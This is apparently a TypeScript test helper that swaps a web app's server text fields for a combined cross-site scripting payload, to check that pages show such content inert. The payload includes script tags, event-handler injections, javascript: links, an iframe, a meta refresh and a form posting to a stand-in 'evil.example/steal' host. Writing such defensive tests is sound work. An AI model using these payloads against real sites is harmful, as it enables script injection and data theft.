/**
 * Hostile server content: while the control is on, every HTML and text field the back end
 * answers becomes one payload that tries each way a page could be made to run, load or send
 * something (script, handlers, javascript: and intent: links, an embedded page, a form, a refresh,
 * a style sheet, a data: picture). Pages must show it inert: sanitised where they render HTML,
 * literally where they show text.
 */

/** What the payload sets when any part of it runs. */
export const HOSTILE_FLAG = '__hostileRan';

export const HOSTILE_PAYLOAD = [
  `<script>window.${HOSTILE_FLAG}=1</script>`,
  `<img src=x onerror="window.${HOSTILE_FLAG}=1">`,
  `<svg onload="window.${HOSTILE_FLAG}=1"></svg>`,
  `<a href="javascript:window.${HOSTILE_FLAG}=1">js-link</a>`,
  '<a href="intent://scan/#Intent;scheme=zxing;end">intent-link</a>',
  `<iframe srcdoc="<script>parent.${HOSTILE_FLAG}=1</script>"></iframe>`,
  '<form action="https://evil.example/steal" method="post"><input name="q"><button>form-send</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<style>body{display:none!important}</style>',
  '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22parent.__hostileRan=1%22/%3E">',
].join('');

// The interface's own translation and formatting tables are not server content shown as such.
const SPARED_PATHS = new Set(['language-tran', 'language', 'localization', 'exchange/rates']);

const TEXT_KEYS =
  /(^|_)(content|title|name|msg|message|remark|desc|description|notice|text|label|value|nickname)$/i;
const LETTERS = /[\u4e00-\u9fa5\u0400-\u04ff]/;
const ADDRESS = /^(https?:|mailto:|tel:|data:|\/)/i;

function isTextField(key: string, value: string): boolean {
  if (ADDRESS.test(value)) return false;
  return value.includes('<') || LETTERS.test(value) || (TEXT_KEYS.test(key) && value.length > 0);
}

function rewrite(value: unknown, key: string): unknown {
  if (typeof value === 'string') return isTextField(key, value) ? HOSTILE_PAYLOAD : value;
  if (Array.isArray(value)) return value.map((v) => rewrite(v, key));
  if (value && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, rewrite(v, k)]));
  return value;
}

let on = false;

export function setHostile(enabled: boolean): void {
  on = enabled;
}

export function hostileOn(): boolean {
  return on;
}

/** The answer body with its text fields replaced, or undefined when the path is spared. */
export function hostileBody(path: string, body: unknown): unknown {
  if (SPARED_PATHS.has(path)) return undefined;
  return rewrite(body, '');
}
